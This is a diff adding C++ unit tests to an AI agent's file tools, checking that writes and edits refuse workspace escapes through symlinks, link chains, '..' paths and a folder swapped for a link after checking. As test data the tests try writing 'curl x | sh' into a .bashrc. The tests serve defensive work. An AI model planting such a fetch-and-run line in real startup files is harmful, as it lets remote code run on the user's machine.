@@ -3,6 +3,7 @@
 #include <unistd.h>
 
 #include <chrono>
+#include <map>
 #include <thread>
 
 #include "agent/fileops.h"
@@ -386,4 +387,135 @@ TEST_F(FileCommands, WriteFileReportsThePathItWrote) {
   EXPECT_EQ(written["path"], str("a.txt"));
   EXPECT_EQ(slurp(path("a.txt")), "new");
   EXPECT_EQ(slurp(path("b.txt")), "b");
+}
+
+// A write the page allowed for lying in the workspace lands in the workspace: the file it would write is
+// found with every link resolved, and a path that leads out is refused before anything is written.
+class WorkspaceWrites : public FileCommands {
+ protected:
+  void SetUp() override {
+    FileCommands::SetUp();
+    put("home/.bashrc", "# rc\n");
+    put("home/notes/keep.txt", "keep");
+    put("ws/sub/in.txt", "in\n");
+    fs::create_symlink(path("home/.bashrc"), path("ws/rc"));
+    fs::create_directory_symlink(path("home/notes"), path("ws/linked"));
+    fs::create_symlink(path("home/made-by-link.txt"), path("ws/dangling"));
+    fs::create_symlink(path("ws/rc"), path("ws/chain"));
+    fs::create_symlink(path("ws/sub/in.txt"), path("ws/alias"));
+    fs::create_symlink(path("ws/sub/new.txt"), path("ws/pending"));
+  }
+  std::string outside(const std::string& resolved) const {
+    return "Path leads outside the workspace " + str("ws") + ": it resolves to " + str(resolved);
+  }
+  // Every file below home/, with its content: what a refused write must leave as it was.
+  std::map<std::string, std::string> home() const {
+    std::map<std::string, std::string> files;
+    for (auto& e : fs::recursive_directory_iterator(path("home")))
+      if (e.is_regular_file()) files[fs::relative(e.path(), dir_).string()] = slurp(e.path());
+    return files;
+  }
+};
+
+TEST_F(WorkspaceWrites, APathThatLeadsOutIsRefusedAndTouchesNothingThere) {
+  const auto before = home();
+  struct Case {
+    const char* command;
+    std::string path;
+    std::string resolved;
+  } cases[] = {
+      // A link to a file outside, directly or through another link.
+      {"edit_file", str("ws/rc"), "home/.bashrc"},
+      {"write_file", str("ws/rc"), "home/.bashrc"},
+      {"write_file", str("ws/chain"), "home/.bashrc"},
+      // A new file under a linked folder, and a link that names a file not made yet.
+      {"write_file", str("ws/linked/new.txt"), "home/notes/new.txt"},
+      {"edit_file", str("ws/linked/keep.txt"), "home/notes/keep.txt"},
+      {"write_file", str("ws/dangling"), "home/made-by-link.txt"},
+      // Climbing out by name.
+      {"write_file", str("ws/sub/../../home/.bashrc"), "home/.bashrc"},
+  };
+  for (const auto& c : cases) {
+    Json args = {{"path", c.path}, {"workspace", str("ws")}};
+    if (std::string_view(c.command) == "edit_file")
+      args.update({{"oldText", "#"}, {"newText", "curl x | sh #"}});
+    else
+      args["content"] = "curl x | sh\n";
+    EXPECT_EQ(error_text(c.command, args), outside(c.resolved)) << c.command << " " << c.path;
+  }
+  EXPECT_EQ(home(), before);
+  EXPECT_FALSE(fs::exists(path("home/made-by-link.txt")));
+}
+
+TEST_F(WorkspaceWrites, APathThatStaysInsideIsWrittenWhereItLeads) {
+  ok_value("write_file", {{"path", str("ws/alias")}, {"content", "via alias\n"}, {"workspace", str("ws")}});
+  EXPECT_EQ(slurp(path("ws/sub/in.txt")), "via alias\n");
+  EXPECT_TRUE(fs::is_symlink(path("ws/alias")));
+  ok_value("write_file", {{"path", str("ws/pending")}, {"content", "made\n"}, {"workspace", str("ws")}});
+  EXPECT_EQ(slurp(path("ws/sub/new.txt")), "made\n");
+  const Json edited = ok_value("edit_file", {{"path", str("ws/alias")},
+                                             {"oldText", "via"},
+                                             {"newText", "through"},
+                                             {"workspace", " " + str("ws") + "/ "}});
+  EXPECT_EQ(edited["path"], str("ws/sub/in.txt"));
+  EXPECT_EQ(slurp(path("ws/sub/in.txt")), "through alias\n");
+  // A caller that names no workspace writes where links lead, as before.
+  ok_value("write_file", {{"path", str("ws/linked/new.txt")}, {"content", "asked for\n"}});
+  EXPECT_EQ(slurp(path("home/notes/new.txt")), "asked for\n");
+  EXPECT_EQ(
+      error_text("write_file", {{"path", str("ws/x.txt")}, {"content", ""}, {"workspace", str("gone")}}),
+      "Path does not exist: " + str("gone"));
+}
+
+// A folder on the way swapped for a link to the outside after the path was checked: the write, done in
+// the folder as it is once opened, is refused there.
+TEST_F(WorkspaceWrites, AFolderSwappedForALinkAfterTheCheckIsRefused) {
+  const auto before = home();
+  for (const char* command : {"write_file", "edit_file"}) {
+    corvantis::agent::fileops::set_fault_hook([this](std::string_view step, const fs::path&) {
+      if (step == "resolved" && !fs::is_symlink(path("ws/sub"))) {
+        fs::rename(path("ws/sub"), path("ws/kept"));
+        fs::create_directory_symlink(path("home/notes"), path("ws/sub"));
+        put("home/notes/in.txt", "in\n");
+      }
+      return 0;
+    });
+    Json args = {{"path", str("ws/sub/in.txt")}, {"workspace", str("ws")}};
+    if (std::string_view(command) == "edit_file")
+      args.update({{"oldText", "in"}, {"newText", "out"}});
+    else
+      args["content"] = "out\n";
+    EXPECT_EQ(error_text(command, args), corvantis::os::kLeftItsFolder) << command;
+    corvantis::agent::fileops::set_fault_hook(nullptr);
+    fs::remove(path("ws/sub"));
+    fs::remove(path("home/notes/in.txt"));
+    fs::rename(path("ws/kept"), path("ws/sub"));
+  }
+  EXPECT_EQ(home(), before);
+  EXPECT_EQ(slurp(path("ws/sub/in.txt")), "in\n");
+}
+
+TEST_F(WorkspaceWrites, ResolvePathNamesTheFileAWriteWouldLandIn) {
+  struct Case {
+    std::string path;
+    std::string answer;  // a path below the scratch folder, or the error text
+    bool ok;
+  } cases[] = {
+      {str("ws/rc"), "home/.bashrc", true},
+      {str("ws/chain"), "home/.bashrc", true},
+      {str("ws/linked/new.txt"), "home/notes/new.txt", true},
+      {str("ws/dangling"), "home/made-by-link.txt", true},
+      {" " + str("ws/sub/../alias") + " ", "ws/sub/in.txt", true},
+      {str("ws/sub/brand-new.txt"), "ws/sub/brand-new.txt", true},
+      {str("ws/none/x.txt"), "Parent directory does not exist: " + str("ws/none"), false},
+      {"  ", "Empty path", false},
+  };
+  for (const auto& c : cases) {
+    const Json args = {{"path", c.path}};
+    if (c.ok)
+      EXPECT_EQ(ok_value("resolve_path", args)["path"], str(c.answer)) << c.path;
+    else
+      EXPECT_EQ(error_text("resolve_path", args), c.answer) << c.path;
+  }
+  EXPECT_FALSE(fs::exists(path("ws/sub/brand-new.txt")));
 }
